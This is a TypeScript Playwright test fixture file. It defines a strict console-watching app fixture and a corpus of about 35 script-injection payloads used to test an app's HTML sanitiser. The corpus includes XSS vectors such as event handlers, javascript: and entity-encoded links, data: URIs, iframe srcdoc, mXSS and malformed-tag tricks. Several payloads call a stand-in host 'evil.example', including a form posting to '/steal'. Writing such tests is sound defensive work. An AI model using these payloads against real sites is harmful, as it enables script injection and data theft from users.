/**
 * What the hostile-input journeys add to the shared fixtures: a stricter `app` fixture that fails
 * a journey on any console output at all, and the corpus of script-injection payloads. Their
 * steps are the shared ones, in `steps.ts`; their faults go through the stand-in's control API.
 */
import type { ConsoleMessage, Page } from '@playwright/test';

import { AppPage, expect, test as base } from './fixtures';

export { expect };

/** One console message as the page printed it. */
export type PrintedLine = { type: string; text: string; url: string };

/**
 * Hints that Chromium itself prints about the page's markup, at its lowest ("verbose") level;
 * neither the app nor a library prints them. react-native-web draws a masked TextInput as an
 * <input type="password"> with no <form> around it, which Chromium remarks on.
 */
const BrowserMarkupHints = ['[DOM] Password field is not contained in a form:'];

/**
 * The app page, watched more closely than the shared fixture does: every console message of any
 * type is kept, and the journey fails on any of them. Two kinds of Chromium's own lines are let
 * through: the markup hints above, and the line it prints when a request fails at the network
 * level or gets an error status ("Failed to load resource: ..."), the latter only for the paths
 * that a journey makes fail on purpose and names with `expectFailedLoads`.
 */
export class WatchedApp extends AppPage {
  readonly printed: PrintedLine[] = [];
  readonly pageErrors: string[] = [];
  private readonly failingPaths = new Set<string>();

  constructor(page: Page) {
    super(page);
    page.on('console', (message: ConsoleMessage) => {
      this.printed.push({
        type: message.type(),
        text: message.text(),
        url: message.location().url,
      });
    });
    page.on('pageerror', (error) => this.pageErrors.push(error.message));
  }

  /** The server is made to fail on these paths: the browser's own line about them is expected. */
  expectFailedLoads(...paths: string[]) {
    for (const path of paths) this.failingPaths.add(path);
  }

  /** The console lines that no fault of the journey explains. */
  unexplained(): PrintedLine[] {
    return this.printed.filter(
      (line) => !this.isBrowserNetworkLine(line) && !WatchedApp.isBrowserMarkupHint(line),
    );
  }

  private static isBrowserMarkupHint(line: PrintedLine): boolean {
    return line.type === 'verbose' && BrowserMarkupHints.some((hint) => line.text.startsWith(hint));
  }

  private isBrowserNetworkLine(line: PrintedLine): boolean {
    if (line.type !== 'error' || !line.text.startsWith('Failed to load resource: ')) return false;
    const server = process.env.E2E_SERVER_URL ?? '';
    if (!server || !line.url.startsWith(`${server}/`)) return false;
    return this.failingPaths.has(new URL(line.url).pathname);
  }
}

export const test = base.extend<{ app: WatchedApp }>({
  app: async ({ page }, provide) => {
    const app = new WatchedApp(page);
    await provide(app);
    expect(app.outsideRequests, 'requests that left this machine').toEqual([]);
    expect(app.pageErrors, 'uncaught errors').toEqual([]);
    expect(app.unexplained(), 'console output').toEqual([]);
  },
});

/**
 * A payload of the untrusted-HTML corpus: `html` tries to run a script or load from outside.
 * A `malformed` one may swallow what follows it, so it comes last and its marker is not looked for.
 */
export type Payload = { name: string; html: string; malformed?: true };

/** A host outside this machine: a request to it fails the journey (the fixture's check). */
export const Evil = 'http://evil.example';

/**
 * Classic script-injection payloads. Each one that runs sets `window.__pwned` to its name or
 * calls alert(); each reference to another host would be a request that leaves this machine.
 * `server` is the stand-in server's address, so a few payloads can ride on a picture that the
 * page is allowed to show; their addresses carry a `probe` query, so the server's log tells them
 * apart from the app's own pictures.
 */
export function hostilePayloads(server: string): Payload[] {
  const pwn = (name: string) => `window.__pwned='${name}'`;
  const dataPage = Buffer.from(`<script>parent.${pwn('data-frame')}</script>`).toString('base64');
  const dataSvg = Buffer.from(
    `<svg xmlns="http://www.w3.org/2000/svg" onload="${pwn('data-svg')}"></svg>`,
  ).toString('base64');
  return [
    { name: 'script tag', html: `<script>${pwn('script')};alert(1)</script>` },
    { name: 'script from another host', html: `<script src="${Evil}/x.js"></script>` },
    { name: 'img onerror', html: `<img src="x" onerror="${pwn('img-onerror')};alert(1)">` },
    {
      name: 'allowed picture with onload',
      html: `<img src="${server}/files/post-4.png?probe=onload" onload="${pwn('img-onload')}" alt="تصویر">`,
    },
    { name: 'picture on another host', html: `<img src="${Evil}/pixel.png">` },
    { name: 'protocol-relative picture', html: '<img src="//evil.example/pixel.png">' },
    {
      name: 'picture address that only starts like the server',
      html: `<img src="${server}@evil.example/a.png"><img src="${server}.evil.example/b.png">`,
    },
    {
      name: 'allowed picture with srcset elsewhere',
      html: `<img src="${server}/files/post-5.png?probe=srcset" srcset="${Evil}/2x.png 2x">`,
    },
    { name: 'svg onload', html: `<svg onload="${pwn('svg')}"><circle r="4"></circle></svg>` },
    {
      name: 'svg use from another host',
      html: `<svg><use href="${Evil}/sprite.svg#a"></use></svg>`,
    },
    {
      name: 'javascript: link',
      html: `<a href="javascript:${pwn('js-link')}">پیوند جاوااسکریپت</a>`,
    },
    {
      name: 'entity-encoded javascript: link',
      html: `<a href="&#106;&#97;vascript&#58;${pwn('entity-link')}">پیوند کدگذاری شده</a>`,
    },
    {
      name: 'javascript: link with case, blanks and a tab',
      html: `<a href=" JaVa&#x09;ScRiPt:${pwn('mixed-link')}">پیوند درهم</a>`,
    },
    {
      name: 'data: page link',
      html: `<a href="data:text/html;base64,${dataPage}">پیوند داده</a>`,
    },
    { name: 'data: svg picture', html: `<img src="data:image/svg+xml;base64,${dataSvg}">` },
    {
      name: 'iframe srcdoc',
      html: `<iframe srcdoc="<script>parent.${pwn('srcdoc')}</script>"></iframe>`,
    },
    { name: 'iframe from another host', html: `<iframe src="${Evil}/frame"></iframe>` },
    {
      name: 'iframe javascript:',
      html: `<iframe src="javascript:parent.${pwn('frame-js')}"></iframe>`,
    },
    {
      name: 'object and embed',
      html: `<object data="${Evil}/o.swf"></object><embed src="${Evil}/e.swf">`,
    },
    { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${Evil}/">` },
    {
      name: 'style tag with url() and @import',
      html: `<style>@import url(${Evil}/i.css); body { background: url(${Evil}/bg.png) }</style>`,
    },
    {
      name: 'inline style with url() and expression()',
      html: `<p style="background-image: url(${Evil}/p.png); color: expression(alert(1)); behavior: url(${Evil}/x.htc)">بند با سبک</p>`,
    },
    { name: 'link rel=stylesheet', html: `<link rel="stylesheet" href="${Evil}/s.css">` },
    { name: 'base href', html: `<base href="${Evil}/"><img src="files/post-6.png?probe=base">` },
    {
      name: 'form posting to another host',
      html: `<form action="${Evil}/steal" method="post"><input name="q" value="x"><button type="submit">ارسال فرم</button></form>`,
    },
    {
      name: 'video and audio from another host',
      html: `<video poster="${Evil}/poster.png" src="${Evil}/v.mp4" autoplay></video><audio src="${Evil}/a.mp3" autoplay></audio>`,
    },
    {
      name: 'picture with a source elsewhere',
      html: `<picture><source srcset="${Evil}/s.png"><img src="${Evil}/fallback.png"></picture>`,
    },
    {
      name: 'table background',
      html: `<table background="${Evil}/t.png"><tr><td>خانه جدول</td></tr></table>`,
    },
    {
      name: 'event handlers on many tags',
      html: [
        `<div onmouseover="${pwn('div-over')}">بخش با رویداد</div>`,
        `<p onclick="${pwn('p-click')}">بند قابل کلیک</p>`,
        `<h4 onclick="${pwn('h4-click')}">عنوان با رویداد</h4>`,
        `<strong onmouseenter="${pwn('strong-enter')}">پررنگ با رویداد</strong>`,
        `<span tabindex="0" autofocus onfocus="${pwn('span-focus')}">بازه با رویداد</span>`,
        `<details open ontoggle="${pwn('details')}"><summary>خلاصه</summary></details>`,
        `<body onload="${pwn('body-load')}"></body>`,
        `<marquee onstart="${pwn('marquee')}">متحرک</marquee>`,
        `<input autofocus onfocus="${pwn('input-focus')}">`,
      ].join(''),
    },
    {
      name: 'mathml and style confusion',
      malformed: true,
      html: `<math><mtext><table><mglyph><style><img src=x onerror="${pwn('mxss')}"></style></mglyph></table></mtext></math>`,
    },
    {
      name: 'nested script tags',
      malformed: true,
      html: `<scr<script>ipt>${pwn('nested')}</scr</script>ipt>`,
    },
    {
      name: 'quote breaking attribute',
      malformed: true,
      html: `<img """><script>${pwn('quote')}</script>">`,
    },
    {
      name: 'double angle brackets',
      malformed: true,
      html: `<<img src=x onerror="${pwn('double')}">>`,
    },
    {
      name: 'unclosed tag with handler',
      malformed: true,
      html: `<img src=x onerror="${pwn('unclosed')}" `,
    },
  ];
}

/** The page content for a corpus: a heading, then each payload after a marker paragraph. */
export function hostilePage(payloads: readonly Payload[]): string {
  return [
    '<h4>صفحه آزمایشی</h4>',
    ...payloads.map((payload, index) => `<p>نشانه ${index + 1}</p>${payload.html}`),
  ].join('\n');
}
